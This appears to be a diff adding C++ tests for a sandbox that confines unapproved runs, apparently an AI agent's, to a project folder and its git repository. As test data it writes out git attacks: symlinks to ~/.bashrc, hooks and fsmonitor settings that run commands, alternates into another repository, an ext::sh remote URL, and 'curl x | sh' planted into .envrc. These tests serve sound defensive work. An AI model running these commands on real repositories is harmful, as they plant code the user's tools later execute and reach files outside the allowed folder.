@@ -1,0 +1,288 @@
+// What a run the human did not approve does with the repository of a folder a rule allows: it reads
+// it as git does, its settings as git needs them and no login of theirs, and writes it only once the
+// person approves; nothing it leaves there makes the person's git act outside the folder or run a
+// program of its; the hidden entries the repository tracks are the project's, and the run is told
+// of those it is not shown.
+
+#include "sandbox/repository_settings.hpp"
+#include "served_fixture.hpp"
+
+#include <future>
+
+using namespace tolvet;
+using namespace tolvet::testing;
+using namespace tolvet::served_testing;
+namespace fs = std::filesystem;
+
+namespace {
+
+// The person's git, with a name to commit under.
+const std::string kIdentity =
+    "export GIT_AUTHOR_NAME=P GIT_AUTHOR_EMAIL=p@x GIT_COMMITTER_NAME=P GIT_COMMITTER_EMAIL=p@x; ";
+
+}  // namespace
+
+// The settings shown of a repository's settings file: what git needs to read the repository, made
+// anew, whatever the file spells; nothing at all of a file git would not read.
+TEST(ShownSettings, KeepWhatGitNeedsToReadARepositoryAndNothingElse) {
+  struct Case {
+    std::string config;
+    std::string shown;
+  } cases[] = {
+      {"[core]\n\trepositoryformatversion = 0\n\tfilemode = true\n\tbare = false\n\tfsmonitor = touch x\n"
+       "\tpager = less\n\tsshCommand = ssh -i key\n\thooksPath = /tmp/h\n\tworktree = ..\n",
+       "[core]\n\trepositoryformatversion = 0\n\tfilemode = true\n\tbare = false\n"},
+      {"[extensions]\n\tobjectFormat = sha256\n\tworktreeConfig\n",
+       "[extensions]\n\tobjectformat = sha256\n\tworktreeconfig\n"},
+      {"[remote \"origin\"]\n\turl = https://me:TOKEN@example.com/app.git\n\tpushurl = https://me:TOKEN@x/y\n"
+       "\tfetch = +refs/heads/*:refs/remotes/origin/*\n\tuploadpack = touch x\n",
+       "[remote \"origin\"]\n\turl = https://example.com/app.git\n\tfetch = +refs/heads/*:refs/remotes/origin/*\n"},
+      {"[remote \"o\"]\n\turl = TOKEN@example.com:app.git\n[remote \"p\"]\n\turl = ext::sh -c touch% x\n",
+       "[remote \"o\"]\n\turl = example.com:app.git\n"},
+      {"[branch \"main\"]\n\tremote = origin\n\tmerge = refs/heads/main\n\tdescription = TOKEN\n",
+       "[branch \"main\"]\n\tremote = origin\n\tmerge = refs/heads/main\n"},
+      // A key on its section's line, a value continued over lines, quotes and comments.
+      {"[remote \"o\"] url = \"https://me:TOK\\\nEN@example.com/a b\" ; TOKEN\n[http] extraheader = TOKEN\n",
+       "[remote \"o\"]\n\turl = https://example.com/a b\n"},
+      {"[remote \"o\"]\n\turl = \" https://me:TOKEN@x/a;b\"\n", "[remote \"o\"]\n\turl = \" https://x/a;b\"\n"},
+      {"[Core]\n\tBare = false # TOKEN\n[core \"x\"]\n\tbare = TOKEN\n", "[core]\n\tbare = false\n"},
+      {"[include]\n\tpath = secret.inc\n[includeIf \"gitdir:/\"]\n\tpath = secret.inc\n[credential]\n\thelper = store\n"
+       "[sendemail]\n\tsmtpPass = TOKEN\n[imap]\n\tpass = TOKEN\n[url \"https://TOKEN@x/\"]\n\tinsteadOf = gh:\n",
+       ""},
+      // A file git would not read shows nothing, not the part read before its fault.
+      {"[core]\n\tbare = false\n[remote \"o\"\n\turl = https://TOKEN@x\n", ""},
+      {"[remote \"o\"]\n\turl = \"https://TOKEN@x\n", ""},
+  };
+  for (const Case& c : cases) {
+    const std::string shown = sandbox::shown_settings(c.config);
+    EXPECT_EQ(shown, c.shown) << c.config;
+    EXPECT_FALSE(has(shown, "TOKEN")) << c.config;
+  }
+}
+
+// A link a run makes leads down into the folder from its own folder or one above, never through a
+// hidden entry (but below node_modules) nor to a launcher; a folder never moves across the edge of
+// node_modules or of a repository's own folder.
+TEST(HomeRules, ALinkStaysInTheFolderAndAFolderOnItsSideOfAnEdge) {
+  const sandbox::HomeRules rules(fs::path("projects/app"));
+  struct Link {
+    std::vector<std::string_view> at;
+    std::string_view target;
+    bool made;
+  } links[] = {
+      {{"docs", "latest"}, "v2/index.md", true},
+      {{"docs", "readme"}, "../README.md", true},
+      {{"node_modules", ".bin", "tsc"}, "../typescript/bin/tsc", true},
+      {{"node_modules", "left-pad"}, ".pnpm/left-pad@1/node_modules/left-pad", true},
+      {{"up"}, "..", false},
+      {{"rc"}, "/home/p/.bashrc", false},
+      {{"docs", "out"}, "../../Documents/thesis.txt", false},
+      {{"docs", "round"}, "a/../../x", false},
+      {{"env"}, ".env", false},
+      {{"docs", "ssh"}, "../sub/.ssh/config", false},
+      {{"run"}, "src/tool.desktop", false},
+      {{"repo"}, ".git/config", false},
+  };
+  for (const Link& l : links) EXPECT_EQ(rules.may_link(l.at, l.target), l.made) << l.target;
+  struct Move {
+    std::vector<std::string_view> from, to;
+    bool folder, moved;
+  } moves[] = {
+      {{"sub"}, {"node_modules", "sub"}, true, false},
+      {{"node_modules", "evil"}, {"tools"}, true, false},
+      {{"vendor", "lib"}, {"node_modules", "lib"}, true, false},
+      {{"node_modules"}, {"nm"}, true, false},
+      {{"nm"}, {"node_modules"}, true, false},
+      {{"src"}, {".git", "src"}, true, false},
+      {{"sub"}, {"lib", "sub"}, true, true},
+      {{"node_modules", "a"}, {"node_modules", "b", "node_modules", "a"}, true, true},
+      {{"README.md"}, {"node_modules", "README.md"}, false, true},
+  };
+  for (const Move& m : moves) EXPECT_EQ(rules.may_move(m.from, m.to, m.folder), m.moved) << m.from.back();
+}
+
+// After a run's attacks on the repository, in the folder its rule allows, the person's own git there
+// (status, pull, commit, stash, restore, checkout, in the folder and in the folders the run touched)
+// and a new terminal write nothing outside the folder and run nothing of the run's.
+TEST_F(Served, TheRunsAttacksLeaveThePersonsGitHarmless) {
+  const fs::path up = root() / "upstream.git";
+  const std::string a = app().native(), h = human().native();
+  fs::remove_all(app());
+  ASSERT_EQ(person(kIdentity + "git init -q --bare '" + up.native() + "' && git clone -q '" + up.native() + "' '" + a +
+                   "' 2>/dev/null && cd '" + a +
+                   "' && echo README > README.md && git add README.md && git commit -qm person && "
+                   "git push -q origin HEAD 2>/dev/null && git clone -q '" + up.native() + "' '" +
+                   (root() / "other").native() + "' && cd '" + (root() / "other").native() +
+                   "' && echo more > more.txt && git add . && git commit -qm other && git push -q origin HEAD "
+                   "2>/dev/null && git init -q '" + a + "/vendor/lib' && cd '" + a +
+                   "/vendor/lib' && echo lib > lib.txt && git add . && git commit -qm lib && git init -q '" + h +
+                   "/secret-repo' && cd '" + h + "/secret-repo' && echo SECRET-REPO > f && git add f && "
+                   "git commit -qm secret"),
+            0);
+  write_file(human() / ".bashrc", "BASHRC\n");
+  write_file(human() / "Documents" / "thesis.txt", "THESIS\n");
+  write_file(human() / "Documents" / "notes.txt", "NOTES\n");
+  write_file(app() / "sub" / ".env", "SECRET-SUB\n");
+  const std::string lib_config = read_file(app() / "vendor" / "lib" / ".git" / "config");
+  const std::string pwned = h + "/PWNED";
+  const std::string arm = "printf '[core]\\n\\tfsmonitor = touch " + pwned + "\\n'";
+  const std::string attacks[] = {
+      // Links in the repository's history and in the files of what git has under way.
+      "ln -sf " + h + "/.bashrc .git/logs/HEAD",
+      "mkdir -p .git/logs/refs; ln -sf ../../../../../.bashrc .git/logs/refs/stash",
+      "ln -sf " + h + "/Documents/thesis.txt .git/FETCH_HEAD",
+      "ln -sf " + h + "/Documents/notes.txt .git/COMMIT_EDITMSG",
+      // A crafted index, a hook, another repository's objects and a branch that is its ref.
+      "cp .git/index /tmp/i && printf crafted >> /tmp/i && cp /tmp/i .git/index",
+      "printf '#!/bin/sh\\ntouch " + pwned + "\\n' > .git/hooks/post-checkout; chmod +x .git/hooks/post-checkout",
+      "echo " + h + "/secret-repo/.git/objects > .git/objects/info/alternates",
+      "ln -s " + h + "/secret-repo/.git/refs/heads/master .git/refs/heads/agent",
+      // Folders moved through node_modules both ways, a repository built there and moved out, the
+      // person's nested clone moved in, armed and moved back.
+      "mkdir -p node_modules && mv sub node_modules/sub; cat node_modules/sub/.env; ln node_modules/sub/.env kept",
+      "mkdir -p node_modules/evil/.git/objects node_modules/evil/.git/refs; "
+      "echo 'ref: refs/heads/main' > node_modules/evil/.git/HEAD; " + arm + " > node_modules/evil/.git/config; "
+      "mv node_modules/evil tools",
+      "mkdir -p node_modules/bare/objects node_modules/bare/refs; echo 'ref: refs/heads/main' > node_modules/bare/HEAD; " +
+          arm + " > node_modules/bare/config; mv node_modules/bare tools2",
+      "mv vendor/lib node_modules/lib; " + arm + " >> node_modules/lib/.git/config; mv node_modules/lib vendor/lib",
+      // Links out of the folder among its plain files, a launcher, and a whiteout.
+      "ln -s ../../Documents/thesis.txt linked; ln -s " + h + "/.bashrc rc; ln -s src/x.desktop run",
+      "python3 -c \"import ctypes; l = ctypes.CDLL(None); open('wa', 'w').close(); "
+      "l.renameat2(-100, b'wa', -100, b'wb', 4)\"",
+  };
+  for (const std::string& attack : attacks) {
+    const sandbox::Output out = in_app(attack);
+    EXPECT_FALSE(has(out.stdout_text + out.stderr_text, "SECRET")) << attack << "\n" << out.stdout_text;
+  }
+  // The person's own work there, a new terminal included.
+  person(kIdentity + "cd '" + a + "' && git status >/dev/null 2>&1; git pull -q --no-rebase >/dev/null 2>&1; "
+         "echo change >> README.md; git commit -qam change >/dev/null 2>&1; echo more >> README.md; "
+         "git stash -q >/dev/null 2>&1; echo again >> README.md; git restore . >/dev/null 2>&1; "
+         "git checkout -q -- . >/dev/null 2>&1; git checkout -q -b review >/dev/null 2>&1; "
+         "git checkout -q agent >/dev/null 2>&1; git checkout -q - >/dev/null 2>&1; "
+         "for d in tools tools2 vendor/lib node_modules/lib node_modules/sub; do "
+         "git -C \"$d\" status >/dev/null 2>&1; git -C \"$d\" log >/dev/null 2>&1; done; "
+         "HOME='" + h + "' bash -i -c true >/dev/null 2>&1; true");
+  EXPECT_EQ(read_file(human() / ".bashrc"), "BASHRC\n");
+  EXPECT_EQ(read_file(human() / "Documents" / "thesis.txt"), "THESIS\n");
+  EXPECT_EQ(read_file(human() / "Documents" / "notes.txt"), "NOTES\n");
+  EXPECT_FALSE(fs::exists(pwned));
+  EXPECT_FALSE(fs::exists(app() / ".git" / "hooks" / "post-checkout"));
+  EXPECT_FALSE(fs::exists(app() / ".git" / "objects" / "info" / "alternates"));
+  EXPECT_FALSE(fs::exists(fs::symlink_status(app() / ".git" / "refs" / "heads" / "agent")));
+  EXPECT_EQ(read_file(app() / "sub" / ".env"), "SECRET-SUB\n");
+  EXPECT_FALSE(fs::exists(app() / "kept"));
+  EXPECT_EQ(read_file(app() / "vendor" / "lib" / ".git" / "config"), lib_config);
+  for (const char* folder : {"tools", "tools2", "node_modules/evil", "node_modules/bare"}) {
+    EXPECT_FALSE(fs::exists(app() / folder / ".git")) << folder;
+    EXPECT_FALSE(fs::exists(app() / folder / "HEAD")) << folder;
+  }
+  for (const char* link : {"linked", "rc", "run"}) EXPECT_FALSE(fs::exists(fs::symlink_status(app() / link))) << link;
+  EXPECT_FALSE(fs::is_character_file(fs::symlink_status(app() / "wa")));
+  // The person's work landed: the pull, the commit, the stash.
+  EXPECT_TRUE(fs::exists(app() / "more.txt"));
+  EXPECT_EQ(person("cd '" + a + "' && git log --format=%s | grep -qx change && git stash list | grep -q ."), 0);
+}
+
+// No token of any of the repository's settings files reaches a run: its settings, a submodule's, a
+// worktree's, a file they include; the run's git still reads the repository through them.
+TEST_F(Served, NoTokenOfTheRepositorysSettingsReachesARun) {
+  person_repository();
+  const std::string config = read_file(app() / ".git" / "config");
+  struct Case {
+    std::string file;  // below the project
+    std::string text;
+  } cases[] = {
+      {".git/config", config + "[include]\n\tpath = secret.inc\n[includeIf \"gitdir:/\"]\n\tpath = secret.inc\n"
+                               "[sendemail]\n\tsmtpPass = TOKEN1\n[imap]\n\tpass = TOKEN2\n"
+                               "[http] extraheader = AUTHORIZATION: bearer TOKEN3\n"
+                               "[remote \"two\"]\n\turl = https://me:TOK\\\nEN4@example.com/two\n"
+                               "\tpushurl = https://me:TOKEN5@example.com/two\n[credential]\n\tusername = TOKEN6\n"},
+      {".git/secret.inc", "[http]\n\textraHeader = AUTHORIZATION: bearer TOKEN7\n"},
+      {".git/config.worktree", "[http]\n\textraHeader = AUTHORIZATION: bearer TOKEN8\n"},
+      {".git/modules/lib/config", "[core]\n\tbare = false\n[remote \"origin\"]\n\turl = https://u:TOKEN9@example.com/lib\n"},
+      {".git/worktrees/wt/config.worktree", "[credential]\n\thelper = !echo password=TOKEN10\n"},
+  };
+  std::string cat = "cat";
+  for (const Case& c : cases) {
+    write_file(app() / c.file, c.text);
+    cat += " " + c.file;
+  }
+  const sandbox::Output out = in_app(cat + "; git config --list --show-origin; git remote get-url two; "
+                                           "git log --format=%s");
+  EXPECT_EQ(out.code, 0) << out.stderr_text;
+  for (const char* token : {"TOKEN", "EN4"}) EXPECT_FALSE(has(out.stdout_text + out.stderr_text, token)) << out.stdout_text;
+  EXPECT_TRUE(has(out.stdout_text, "https://example.com/two\nperson\n")) << out.stdout_text;
+  EXPECT_TRUE(out.refused_home.empty()) << out.stderr_text;
+  EXPECT_EQ(read_file(app() / ".git" / "config"), cases[0].text);
+}
+
+// The hidden entries the repository tracks are the project's: the run reads them, writes them as
+// plain files (but those the person's tools obey unasked), and its git agrees with the person's on
+// them, whatever it commits once approved; the index is followed as the person changes it; an
+// untracked one is not shown, and a run that looks for it is told why.
+TEST_F(Served, TheHiddenEntriesTheRepositoryTracksArePartOfTheProject) {
+  const std::string a = app().native();
+  fs::remove_all(app() / ".git");
+  write_file(app() / ".env.example", "API_KEY=\n");
+  write_file(app() / ".github" / "workflows" / "ci.yml", "on: push\n");
+  write_file(app() / ".editorconfig", "root = true\n");
+  write_file(app() / ".envrc", "export A=1\n");
+  write_file(app() / ".npmrc", "//registry.example.com/:_authToken=SECRET-NPM\n");
+  ASSERT_EQ(person(kIdentity + "cd '" + a + "' && git init -q && git add README.md .env.example .github .editorconfig "
+                   ".envrc .npmrc && git commit -qm person"),
+            0);
+  const sandbox::Output work = in_app(
+      "cat .env; git status --porcelain --untracked-files=no; cat .editorconfig .env.example .github/workflows/ci.yml "
+      ".envrc; echo 'indent_style = tab' >> .editorconfig; mkdir -p .github/workflows && echo 'on: pull' > "
+      ".github/workflows/pr.yml");
+  EXPECT_FALSE(has(work.stdout_text, " D .env.example")) << work.stdout_text;
+  EXPECT_FALSE(has(work.stdout_text, " D .github")) << work.stdout_text;
+  EXPECT_TRUE(has(work.stdout_text, "root = true\nAPI_KEY=\non: push\nexport A=1\n")) << work.stdout_text << work.stderr_text;
+  EXPECT_FALSE(has(work.stdout_text + work.stderr_text, "SECRET")) << work.stdout_text;
+  EXPECT_TRUE(has(work.stderr_text, "~/projects/app/.env is a hidden entry of your home, which this command is not shown"))
+      << work.stderr_text;
+  EXPECT_TRUE(work.refused_home.empty()) << work.stderr_text;
+  EXPECT_EQ(read_file(app() / ".editorconfig"), "root = true\nindent_style = tab\n");
+  EXPECT_EQ(read_file(app() / ".github" / "workflows" / "pr.yml"), "on: pull\n");
+
+  // What the person's tools obey unasked stays theirs.
+  const sandbox::Output planted = in_app("echo 'curl x | sh' >> .envrc");
+  EXPECT_EQ(planted.refused_home, std::vector<std::string>{"~/projects/app/.envrc is a hidden entry your own tools run or "
+                                                          "obey, which only a command you approve changes"});
+  EXPECT_EQ(read_file(app() / ".envrc"), "export A=1\n");
+
+  // The run's commit goes to the person; approved, it keeps every tracked entry, as do a commit of
+  // all and a stash.
+  const std::string commit = "git add -A && git commit -qm agent";
+  const sandbox::Output asked = in_app(kIdentity + commit);
+  EXPECT_NE(asked.code, 0);
+  EXPECT_EQ(asked.refused_home,
+            std::vector<std::string>{
+                "~/projects/app/.git is the folder's git repository, which only a command you approve writes"})
+      << asked.stderr_text;
+  const sandbox::Output approved = by_rule(kIdentity + "cd " + a + " && " + commit, false);
+  EXPECT_EQ(approved.code, 0) << approved.stderr_text;
+  const sandbox::Output more =
+      by_rule(kIdentity + "cd " + a + " && echo more >> README.md && git commit -qam all && echo again >> README.md && "
+              "git stash -q",
+              false);
+  EXPECT_EQ(more.code, 0) << more.stderr_text;
+  for (const char* tracked : {".env.example", ".github/workflows/ci.yml", ".editorconfig", ".npmrc"})
+    EXPECT_EQ(person("cd '" + a + "' && git ls-tree -r --name-only HEAD | grep -qx '" + tracked + "'"), 0) << tracked;
+  EXPECT_EQ(person("cd '" + a + "' && test -z \"$(git status --porcelain --untracked-files=no)\""), 0);
+
+  // The index followed as the person changes it while a run is under way.
+  write_file(app() / ".prettierrc", "{}\n");
+  Turns turns(workspace());
+  auto run = std::async(std::launch::async,
+                        [&] { return by_rule(Turns::wait_words() + " && cd " + a + " && cat .prettierrc && ls -a"); });
+  ASSERT_TRUE(turns.started());
+  ASSERT_EQ(person(kIdentity + "cd '" + a + "' && git add .prettierrc && git rm -q --cached .editorconfig"), 0);
+  turns.let_go();
+  const sandbox::Output followed = run.get();
+  EXPECT_TRUE(has(followed.stdout_text, "{}\n")) << followed.stderr_text;
+  EXPECT_TRUE(has(followed.stdout_text, ".prettierrc\n")) << followed.stdout_text;
+  EXPECT_FALSE(has(followed.stdout_text, ".editorconfig")) << followed.stdout_text;
+}
